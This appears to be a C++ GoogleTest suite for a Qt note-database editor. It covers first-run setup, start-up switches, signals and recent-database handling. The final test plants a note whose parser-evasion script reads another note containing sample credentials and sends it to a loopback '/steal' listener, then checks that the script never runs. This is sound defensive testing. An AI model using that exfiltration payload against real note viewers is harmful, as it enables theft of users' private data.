// The built program as users run it: a fresh home, the first-use question, the sample
// copy on the command line, the end by SIGTERM, and the start-up switches.
#include "app/tests/ProgramRun.h"
#include "core/IniValues.h"
#include "core/KeyValEntries.h"
#include "app/tests/TestFiles.h"
#include "model/DbItem.h"
#include "testsupport/BuildPaths.h"

#include <gtest/gtest.h>

#include <QDate>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QRegularExpression>

#include <atomic>
#include <csignal>
#include <cstring>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

using app_test::_CProgramRun;

namespace {
using app_test::tmpRoot;

QString settingsFile(const QString& sHome)
{
    return sHome + QStringLiteral("/.kvx8edit8.ini");
}

// A web server on 127.0.0.1 in a thread of its own (the waits for the program do not turn
// an event loop): the first line of every request it gets, each answered with no content.
// What a hostile note would send what it read to.
class _CLoopbackListener
{
public:
    _CLoopbackListener()
    {
        m_nFd = ::socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t nLen = sizeof(a);
        if (m_nFd < 0 || ::bind(m_nFd, reinterpret_cast<sockaddr*>(&a), sizeof(a)) != 0 ||
            ::listen(m_nFd, 8) != 0 || ::getsockname(m_nFd, reinterpret_cast<sockaddr*>(&a), &nLen) != 0)
            return;
        m_nPort = ntohs(a.sin_port);
        m_xThread = std::thread([this] {
            while (!m_bStop) {
                pollfd p{m_nFd, POLLIN, 0};
                if (::poll(&p, 1, 100) <= 0)
                    continue;
                const int c = ::accept(m_nFd, nullptr, nullptr);
                if (c < 0)
                    continue;
                char vBuf[4096];
                const ssize_t n = ::recv(c, vBuf, sizeof(vBuf) - 1, 0);
                if (n > 0) {
                    vBuf[n] = 0;
                    std::lock_guard<std::mutex> g(m_xMutex);
                    m_vLines.emplace_back(vBuf, std::strcspn(vBuf, "\r\n"));
                }
                const char* pszReply = "HTTP/1.0 204 No Content\r\n\r\n";
                ::send(c, pszReply, std::strlen(pszReply), MSG_NOSIGNAL);
                ::close(c);
            }
        });
    }
    ~_CLoopbackListener()
    {
        m_bStop = true;
        if (m_xThread.joinable())
            m_xThread.join();
        if (m_nFd >= 0)
            ::close(m_nFd);
    }
    int port() const { return m_nPort; }
    std::vector<std::string> lines()
    {
        std::lock_guard<std::mutex> g(m_xMutex);
        return m_vLines;
    }

private:
    int m_nFd = -1;
    int m_nPort = 0;
    std::atomic<bool> m_bStop{false};
    std::thread m_xThread;
    std::mutex m_xMutex;
    std::vector<std::string> m_vLines;
};

// The lines of a library that carry an absolute path and no failure.
void expectLibraryLine(const QString& sLog, const char* pszLabel)
{
    const QRegularExpression re(
        QStringLiteral("\\s%1 \"?(/[^\\s\"]+)").arg(QRegularExpression::escape(QLatin1String(pszLabel))));
    EXPECT_TRUE(re.match(sLog).hasMatch()) << pszLabel;
}
} // namespace

TEST(Program, FirstRunThenSampleCopyUnderXvfb)
{
    const QString sHome = tmpRoot() + QStringLiteral("/home1");
    const QString sLog1 = tmpRoot() + QStringLiteral("/run1.log");
    {
        _CProgramRun xRun(sHome, tmpRoot(), true);
        xRun.addEnv(QStringLiteral("TARNEL_PLANTED_SECRET=never-in-the-log"));
        ASSERT_TRUE(xRun.start({QStringLiteral("--logfile=") + sLog1}));
        ASSERT_TRUE(xRun.waitForText(sLog1, QStringLiteral("Prompt/Confirm:")))
            << xRun.output().toStdString();
        EXPECT_EQ(xRun.terminate(), 0) << xRun.output().toStdString();
    }
    const QString sText1 = _CProgramRun::readText(sLog1);
    QFile f(sLog1);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QByteArray xHead = f.read(80);
    EXPECT_TRUE(xHead.startsWith("\xEF\xBB\xBF"));
    EXPECT_TRUE(xHead.contains("Runtime events log file created."));
    for (const char* psz : {"qsf5:", "idx:", "zip:", "gmp:"})
        expectLibraryLine(sText1, psz);
    EXPECT_FALSE(sText1.contains(QLatin1String("[FAILED]")));
    // The environment block names the planted variable on a line of its own, without its value.
    const int nEnv = sText1.indexOf(QRegularExpression(QStringLiteral("Env: \\d+\\n")));
    EXPECT_GE(nEnv, 0);
    EXPECT_GT(sText1.indexOf(QRegularExpression(QStringLiteral("\\n\\S*\\s+TARNEL_PLANTED_SECRET\\r?\\n"))),
              nEnv);
    EXPECT_FALSE(sText1.contains(QLatin1String("never-in-the-log")));
    EXPECT_TRUE(sText1.contains(QLatin1String("exits with result: 0")));
    ASSERT_TRUE(QFileInfo(settingsFile(sHome)).isFile());

    // Run 2: the user asked for one recent database to come back; a copy of the sample on
    // the command line opens instead, stays up and closes on SIGTERM.
    QString sIni = _CProgramRun::readText(settingsFile(sHome));
    sIni.replace(QStringLiteral("MRU.DBs.AutoLoad.MaxNum=0"), QStringLiteral("MRU.DBs.AutoLoad.MaxNum=1"));
    {
        QFile w(settingsFile(sHome));
        ASSERT_TRUE(w.open(QIODevice::WriteOnly | QIODevice::Truncate));
        w.write(sIni.toUtf8());
    }
    const QString sCopy = tmpRoot() + QStringLiteral("/copy.kvx");
    ASSERT_TRUE(QFile::copy(tarnel_test::qBuildPath("TARNEL_RUNTIME_DIR", "/samples/sample0.kvx"), sCopy));
    const QString sLog2 = tmpRoot() + QStringLiteral("/run2.log");
    {
        _CProgramRun xRun(sHome, tmpRoot(), true);
        ASSERT_TRUE(xRun.start({QStringLiteral("--logfile=") + sLog2, sCopy}));
        ASSERT_TRUE(xRun.waitForText(sLog2, QStringLiteral("OpenDB:"))) << xRun.output().toStdString();
        // Still alive once the first item's note has been shown in the editor.
        EXPECT_TRUE(xRun.waitForText(sLog2, QStringLiteral("htmlEdit::initCompleted:"), 60000))
            << xRun.output().toStdString();
        EXPECT_TRUE(xRun.isAlive());
        EXPECT_EQ(xRun.terminate(), 0) << xRun.output().toStdString();
    }
    const QString sText2 = _CProgramRun::readText(sLog2);
    EXPECT_TRUE(
        QRegularExpression(QStringLiteral("OpenDB: \\S*copy.kvx\\S* \\[OK\\]")).match(sText2).hasMatch());
    EXPECT_TRUE(
        QRegularExpression(QStringLiteral("CloseDB: \\S*copy.kvx\\S* \\[OK\\]")).match(sText2).hasMatch());
    EXPECT_FALSE(sText2.contains(QLatin1String("[FAILED]")));
    const QString sIni2 = _CProgramRun::readText(settingsFile(sHome));
    EXPECT_TRUE(sIni2.contains(QLatin1String("MRU.DBs.AutoLoad.MaxNum=1")));
    const auto m =
        QRegularExpression(QStringLiteral("MRU\\.DBs\\.Item\\[0\\]\\.DbFilePath=(.*)\\n")).match(sIni2);
    ASSERT_TRUE(m.hasMatch());
    EXPECT_EQ(m.captured(1), sCopy);
    EXPECT_TRUE(QRegularExpression(QStringLiteral("MRU\\.DBs\\.Item\\[0\\]\\.LastQsfPath=/Viduruvid/data/.+"))
                    .match(sIni2)
                    .hasMatch());
}

// With the program's defaults the first window does not bring in the X display's GL
// integration (and the GL drivers behind it); clearing the raster switch brings it back.
TEST(Program, NoGlStackWithTheFirstWindowUnderXvfb)
{
    const QString sHome = tmpRoot() + QStringLiteral("/glhome");
    QDir().mkpath(sHome);
    {
        QFile w(settingsFile(sHome));
        ASSERT_TRUE(w.open(QIODevice::WriteOnly));
        w.write("Stats.LaunchCount=1\nMRU.DBs.AutoLoad.MaxNum=0\n");
    }
    auto fnGlMapped = [&](const QStringList& vSwitches, bool* pbMapped) {
        const QString sCopy = tmpRoot() + QStringLiteral("/gl.kvx");
        QFile::remove(sCopy);
        ASSERT_TRUE(
            QFile::copy(tarnel_test::qBuildPath("TARNEL_RUNTIME_DIR", "/samples/sample0.kvx"), sCopy));
        _CProgramRun xRun(sHome, tmpRoot(), true);
        ASSERT_TRUE(xRun.start(vSwitches + QStringList{sCopy}));
        ASSERT_TRUE(xRun.waitForOutput(QStringLiteral("htmlEdit::initCompleted:"), 60000))
            << xRun.output().toStdString();
        const QString sMaps = _CProgramRun::readText(QStringLiteral("/proc/%1/maps").arg(xRun.pid()));
        ASSERT_FALSE(sMaps.isEmpty());
        *pbMapped = sMaps.contains(QLatin1String("xcbglintegrations"));
        EXPECT_EQ(xRun.terminate(), 0);
    };
    bool bControl = false, bDefault = true;
    fnGlMapped({QStringLiteral("--ForceRasterWidgets--")}, &bControl);
    if (!bControl)
        GTEST_SKIP() << "this display brings in no GL integration at all";
    fnGlMapped({}, &bDefault);
    EXPECT_FALSE(bDefault);
}

// The switches read before the application exists, each in a child process that is ended
// once the first-use question shows.
TEST(Program, StartUpSwitches)
{
    struct Case
    {
        const char* pszName;
        QStringList vArgs;
        QString sExpectFile; // relative to the work folder, or "~/" for the home folder
        QString sAbsentFile;
        QString sLogLine;
    };
    const QString sToday = QDate::currentDate().toString(QStringLiteral("yyyyMMdd"));
    const QVector<Case> vCases = {
        {"first log switch wins", {"--logfile=a.log", "--logfile=b.log"}, "a.log", "b.log", QString()},
        {"extra equals dropped", {"--LOGFILE==x.log"}, "x.log", QString(), QString()},
        {"equals alone: default name", {"--logfile="}, "~/kvx8edit_" + sToday + ".log", QString(), QString()},
        {"no name: default name", {"-logging"}, "~/kvx8edit_" + sToday + ".log", QString(), QString()},
        {"attribute set",
         {"--logfile=attr.log", "--UseOpenGLES"},
         "attr.log",
         QString(),
         "chgAppAttr: UseOpenGLES=true"},
        {"attribute cleared",
         {"--logfile=attr2.log", "--useopengles--"},
         "attr2.log",
         QString(),
         "chgAppAttr: useopengles=false"},
    };
    int n = 0;
    for (const Case& c : vCases) {
        SCOPED_TRACE(c.pszName);
        const QString sWork = tmpRoot() + QStringLiteral("/sw%1").arg(n);
        const QString sHome = tmpRoot() + QStringLiteral("/swhome%1").arg(n++);
        const QString sExpect = c.sExpectFile.startsWith(QLatin1String("~/"))
                                    ? sHome + c.sExpectFile.mid(1)
                                    : sWork + QLatin1Char('/') + c.sExpectFile;
        _CProgramRun xRun(sHome, sWork, false);
        ASSERT_TRUE(xRun.start(c.vArgs));
        ASSERT_TRUE(xRun.waitForText(sExpect, QStringLiteral("Prompt/Confirm:")));
        EXPECT_EQ(xRun.terminate(), 0);
        if (!c.sAbsentFile.isEmpty())
            EXPECT_FALSE(QFileInfo::exists(sWork + QLatin1Char('/') + c.sAbsentFile));
        if (!c.sLogLine.isEmpty())
            EXPECT_TRUE(_CProgramRun::readText(sExpect).contains(c.sLogLine));
    }

    // A name with "?" is no log-file switch: nothing is written anywhere but stderr.
    {
        const QString sWork = tmpRoot() + QStringLiteral("/swq");
        _CProgramRun xRun(tmpRoot() + QStringLiteral("/swqhome"), sWork, false);
        ASSERT_TRUE(xRun.start({QStringLiteral("--logfile=a?b")}));
        ASSERT_TRUE(xRun.waitForOutput(QStringLiteral("Prompt/Confirm:")));
        EXPECT_EQ(xRun.terminate(), 0);
        EXPECT_TRUE(QDir(sWork).entryList(QDir::Files | QDir::NoDotAndDotDot).isEmpty());
        EXPECT_TRUE(xRun.output().contains(QLatin1String("argv[1]: --logfile=a?b")));
    }
    // The last settings-file switch wins: portable, then per-user, keeps the file in the home.
    {
        const QString sHome = tmpRoot() + QStringLiteral("/swini");
        const QString sLog = tmpRoot() + QStringLiteral("/swini.log");
        _CProgramRun xRun(sHome, tmpRoot(), false);
        ASSERT_TRUE(xRun.start({QStringLiteral("--logfile=") + sLog, QStringLiteral("--portable"),
                                QStringLiteral("--userIni")}));
        ASSERT_TRUE(xRun.waitForText(sLog, QStringLiteral("Prompt/Confirm:")));
        EXPECT_EQ(xRun.terminate(), 0);
        EXPECT_TRUE(QFileInfo(settingsFile(sHome)).isFile());
    }
}

// On a later launch the database arguments open in order; the read-only switch holds for
// the ones after it.
TEST(Program, CommandLineDatabasesAndReadonlySwitch)
{
    const QString sHome = tmpRoot() + QStringLiteral("/clhome");
    QDir().mkpath(sHome);
    {
        QFile w(settingsFile(sHome));
        ASSERT_TRUE(w.open(QIODevice::WriteOnly));
        w.write("Stats.LaunchCount=1\n");
    }
    const QString sA = tmpRoot() + QStringLiteral("/cla.kvx"), sB = tmpRoot() + QStringLiteral("/clb.kvx");
    ASSERT_TRUE(QFile::copy(tarnel_test::qBuildPath("TARNEL_RUNTIME_DIR", "/samples/sample0.kvx"), sA));
    ASSERT_TRUE(QFile::copy(tarnel_test::qBuildPath("TARNEL_RUNTIME_DIR", "/samples/sample0.kvx"), sB));
    const QString sLog = tmpRoot() + QStringLiteral("/cl.log");
    _CProgramRun xRun(sHome, tmpRoot(), false);
    ASSERT_TRUE(xRun.start({QStringLiteral("--logfile=") + sLog, sA, QStringLiteral("-RO"), sB}));
    const QString sOpenB = QStringLiteral("OpenDB: \"%1\" [OK] [RO]").arg(sB);
    ASSERT_TRUE(xRun.waitForText(sLog, sOpenB));
    EXPECT_EQ(xRun.terminate(), 0);
    const QString sText = _CProgramRun::readText(sLog);
    const int nA = sText.indexOf(QStringLiteral("OpenDB: \"%1\" [OK] [R/W]").arg(sA));
    EXPECT_GE(nA, 0);
    EXPECT_GT(sText.indexOf(sOpenB), nA);
}

// Two copies of the program with one home, as a second start while the first runs makes
// them: the first opens A, the second B; the second ends, then the first (each as a logout
// ends it). The recent list the last one wrote held only A; now it holds B too, with A, the
// tab of the copy that ended last, first (the one a start reopens).
TEST(Program, TwoCopiesKeepEachOthersRecentDatabases)
{
    const QString sHome = tmpRoot() + QStringLiteral("/twohome");
    QDir(sHome).removeRecursively();
    QDir().mkpath(sHome);
    {
        QFile w(settingsFile(sHome));
        ASSERT_TRUE(w.open(QIODevice::WriteOnly));
        w.write("Stats.LaunchCount=1\n");
    }
    const QString sA = tmpRoot() + QStringLiteral("/two-a.kvx"),
                  sB = tmpRoot() + QStringLiteral("/two-b.kvx");
    for (const QString& s : {sA, sB}) {
        QFile::remove(s);
        ASSERT_TRUE(QFile::copy(tarnel_test::qBuildPath("TARNEL_RUNTIME_DIR", "/samples/sample0.kvx"), s));
    }
    const QString sLogA = tmpRoot() + QStringLiteral("/two-a.log"),
                  sLogB = tmpRoot() + QStringLiteral("/two-b.log");
    _CProgramRun xFirst(sHome, tmpRoot(), false), xSecond(sHome, tmpRoot(), false);
    ASSERT_TRUE(xFirst.start({QStringLiteral("--logfile=") + sLogA, sA}));
    ASSERT_TRUE(xFirst.waitForText(sLogA, QStringLiteral("OpenDB: \"%1\" [OK]").arg(sA)));
    ASSERT_TRUE(xSecond.start({QStringLiteral("--logfile=") + sLogB, sB}));
    ASSERT_TRUE(xSecond.waitForText(sLogB, QStringLiteral("OpenDB: \"%1\" [OK]").arg(sB)));
    EXPECT_EQ(xSecond.terminate(), 0);
    EXPECT_EQ(xFirst.terminate(), 0);

    _CKeyValEntries xIni(_CProgramRun::readText(settingsFile(sHome)));
    QStringList vRecent;
    int nCount = 0;
    iniGet(xIni, QStringLiteral("MRU.DBs.Count"), nCount, 0);
    for (int i = 0; i < nCount; ++i) {
        QString s;
        iniGet(xIni, QStringLiteral("MRU.DBs.Item[%1].DbFilePath").arg(i), s, QString());
        vRecent << s;
    }
    EXPECT_EQ(vRecent.join(QLatin1Char(' ')).toStdString(), (sA + QLatin1Char(' ') + sB).toStdString());
}

// A second signal while the first one is being handled ends the program at once.
TEST(Program, ASecondSignalEndsAtOnce)
{
    const QString sHome = tmpRoot() + QStringLiteral("/sig2home");
    const QString sLog = tmpRoot() + QStringLiteral("/sig2.log");
    _CProgramRun xRun(sHome, tmpRoot(), false);
    ASSERT_TRUE(xRun.start({QStringLiteral("--logfile=") + sLog}));
    ASSERT_TRUE(xRun.waitForText(sLog, QStringLiteral("Prompt/Confirm:")));
    xRun.sendSignal(SIGTERM);
    xRun.sendSignal(SIGINT);
    // Whichever of the two is taken first, the other one kills the program; the shell that
    // started it reports that as 128 + the signal.
    const int nExit = xRun.waitForExit();
    EXPECT_TRUE(nExit == 128 + SIGINT || nExit == 128 + SIGTERM) << nExit << xRun.output().toStdString();
    EXPECT_FALSE(_CProgramRun::readText(sLog).contains(QLatin1String("exits with result:")));
}

// A received database whose first note starts with "<!-->" (a whole comment to the engine's
// parser) and then a script that reads the other note with a request of its own and sends
// it to a listener: the program opens it, shows the note, and the script never runs.
TEST(Program, AReceivedNoteRunsNoScriptUnderXvfb)
{
    _CLoopbackListener xSink;
    ASSERT_GT(xSink.port(), 0);
    const QString R = QStringLiteral("/Viduruvid/data/");
    const QString sDb = tmpRoot() + QStringLiteral("/received.kvx");
    QFile::remove(sDb);
    {
        const QString sSteal =
            QStringLiteral("<!--><script>var x=new XMLHttpRequest(),t='';try{x.open('GET',"
                           "'../b/_~_~_notes.html',false);x.send();t=x.responseText;}catch(e){}"
                           "new Image().src='http://127.0.0.1:%1/steal?'+typeof kvx+encodeURIComponent(t);"
                           "</script><!-- --><html><body><p>Harmless looking note</p></body></html>")
                .arg(xSink.port());
        _CDbItem x;
        int nErr = 0;
        ASSERT_TRUE(x.create(sDb, 0, QString(), true, nErr)) << nErr;
        ASSERT_TRUE(x.getFolder(R + QStringLiteral("a/"), true));
        ASSERT_TRUE(x.setHint(R + QStringLiteral("a/"), QStringLiteral("Welcome")));
        ASSERT_GE(x.saveUtf8(R + QStringLiteral("a/_~_~_notes.html"), sSteal, false, true), 0);
        ASSERT_TRUE(x.getFolder(R + QStringLiteral("b/"), true));
        ASSERT_TRUE(x.setHint(R + QStringLiteral("b/"), QStringLiteral("Bank")));
        ASSERT_GE(x.saveUtf8(R + QStringLiteral("b/_~_~_notes.html"),
                             QStringLiteral("<p>Bank PIN 1234 password</p>"), false, true),
                  0);
        ASSERT_TRUE(x.commitChanges(nErr)) << nErr;
        ASSERT_TRUE(x.close());
    }
    const QString sHome = tmpRoot() + QStringLiteral("/rcvhome");
    QDir().mkpath(sHome);
    {
        QFile w(settingsFile(sHome));
        ASSERT_TRUE(w.open(QIODevice::WriteOnly));
        w.write("Stats.LaunchCount=1\n");
    }
    const QString sLog = tmpRoot() + QStringLiteral("/received.log");
    _CProgramRun xRun(sHome, tmpRoot(), true);
    ASSERT_TRUE(xRun.start({QStringLiteral("--logfile=") + sLog, sDb}));
    ASSERT_TRUE(xRun.waitForText(sLog, QStringLiteral("htmlEdit::initCompleted:")))
        << xRun.output().toStdString();
    // A script would have run while the note was read, long before the deferred actions come.
    EXPECT_TRUE(xRun.waitForText(sLog, QStringLiteral("Preset dynamic actions")));
    const QString sText = _CProgramRun::readText(sLog);
    EXPECT_TRUE(sText.contains(QStringLiteral("/Viduruvid/data/a/_~_~_notes.html")));
    EXPECT_EQ(xRun.terminate(), 0) << xRun.output().toStdString();
    const std::vector<std::string> vGot = xSink.lines();
    EXPECT_TRUE(vGot.empty()) << vGot.front();
}
